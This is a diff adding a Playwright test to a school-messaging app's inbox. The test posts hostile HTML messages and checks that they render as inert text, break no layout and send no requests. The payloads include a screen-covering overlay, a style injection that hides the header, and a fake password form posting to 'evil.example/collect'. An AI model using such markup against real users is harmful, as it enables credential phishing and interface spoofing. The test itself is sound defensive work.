@@ -17,6 +17,8 @@ interface IonContentLike extends HTMLElement {
 }
 
 const messages = (page: Page) => shown(page.locator('[data-testid="message"]'))
+/** A one-pixel picture as a data: address. */
+const PICTURE = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='
 
 /** What the demo school holds for the parent, asked from its API as a first synchronisation would. */
 async function inbox(demo: Demo): Promise<Array<{ from: string; datetime: string; message: string }>> {
@@ -267,5 +269,53 @@ test.describe('message list', () => {
     await screenshot(page, 'inbox-list-bad-input-phone')
     await page.setViewportSize({ width: 1280, height: 800 })
     await screenshot(page, 'inbox-list-desktop')
+  })
+
+  test('markup that reaches beyond its text shows as text, covers nothing and posts nothing', async ({ page, demo }) => {
+    const payloads = [
+      '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,0.6)">Layer over the screen</div>',
+      '<style>ion-header, ion-toolbar { display: none !important } body { filter: invert(1) }</style>Restyled app',
+      '<form action="https://evil.example/collect" method="post">Your password: <input name="password" autofocus><button>Send</button></form>',
+      `<img src="${PICTURE}" alt="Wide picture" width="2000" height="1000"> Wide picture`,
+    ]
+    for (const [i, message] of payloads.entries()) {
+      await demo.postMessage({ from: 'School', message, datetime: new Date(Date.now() - i * 1000).toISOString() })
+    }
+    const elsewhere: string[] = []
+    page.on('request', (request) => {
+      if (!request.url().startsWith(demo.url) && !request.url().startsWith('data:')) elsewhere.push(request.url())
+    })
+    await page.setViewportSize({ width: 360, height: 740 })
+    await signIn(page, demo.credentials)
+    await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
+    await openCategory(page, 'School')
+    const bubbles = shown(page.locator('.msgs-bubble'))
+    for (const text of ['Layer over the screen', 'Restyled app', 'Your password: Send', 'Wide picture']) {
+      await expect(bubbles.filter({ hasText: text })).toHaveCount(1)
+    }
+    await expect(shown(page.locator('.msgs-bubble :is([style], [class], style, form, input, button)'))).toHaveCount(0)
+
+    // the layer stays inside its bubble, the header shows unchanged, the picture fits its bubble
+    const layer = await bubbles.filter({ hasText: 'Layer over the screen' }).boundingBox()
+    expect(layer!.height).toBeLessThan(100)
+    expect(layer!.width).toBeLessThan(360)
+    await expect(shown(page.locator('ion-header ion-toolbar')).first()).toBeVisible()
+    expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none')
+    const picture = bubbles.filter({ hasText: 'Wide picture' })
+    await expect(picture.locator('img')).toHaveJSProperty('complete', true)
+    const [pictureBox, bubbleBox] = [await picture.locator('img').boundingBox(), await picture.boundingBox()]
+    expect(pictureBox!.width).toBeLessThanOrEqual(bubbleBox!.width)
+    const widest = await shown(page.locator('.msgs-column')).evaluate((el) => el.scrollWidth - el.clientWidth)
+    expect(widest).toBeLessThanOrEqual(0)
+    await screenshot(page, 'inbox-list-markup-phone')
+
+    // typing where the form stood sends nothing; the header badge still takes the tap
+    await bubbles.filter({ hasText: 'Your password' }).click()
+    await page.keyboard.type('secret')
+    await page.setViewportSize({ width: 1280, height: 800 })
+    await screenshot(page, 'inbox-list-markup-desktop')
+    await goHome(page)
+    expect(elsewhere).toEqual([])
+    expect((await demo.requests()).filter((r) => JSON.stringify(r.body ?? '').includes('secret'))).toEqual([])
   })
 })
